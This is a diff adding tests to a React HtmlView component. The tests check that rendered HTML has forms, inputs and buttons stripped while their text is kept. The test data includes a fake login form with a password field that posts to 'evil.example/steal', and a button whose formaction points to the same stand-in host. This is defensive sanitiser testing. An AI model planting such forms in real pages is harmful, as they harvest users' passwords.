@@ -14,6 +14,16 @@ describe('HtmlView', () => {
   });
 
   test.each([
+    ['a form with a password field and a button', '<form action="https://evil.example/steal"><p>请重新登录</p><input type="password" name="pw"><button type="submit">登录</button></form>'],
+    ['loose controls', '<p>优惠</p><button formaction="https://evil.example/">领取</button><select><option>一</option></select><textarea>说明</textarea>'],
+  ])('%s: forms and controls are dropped, their text stays', (_case, html) => {
+    const { container } = render(<HtmlView html={html} />);
+    expect(container.querySelector('form, input, button, select, option, textarea')).toBeNull();
+    expect(container.innerHTML).not.toMatch(/evil\.example|formaction|action=/);
+    expect(container.textContent).toMatch(/请重新登录登录|优惠领取一说明/);
+  });
+
+  test.each([
     ['upload/image/a.png', `${BASE}upload/image/a.png`],
     ['/upload/image/b.png', `${BASE}upload/image/b.png`],
     ['http://cdn.example/upload/image/c.png', 'http://cdn.example/upload/image/c.png'],
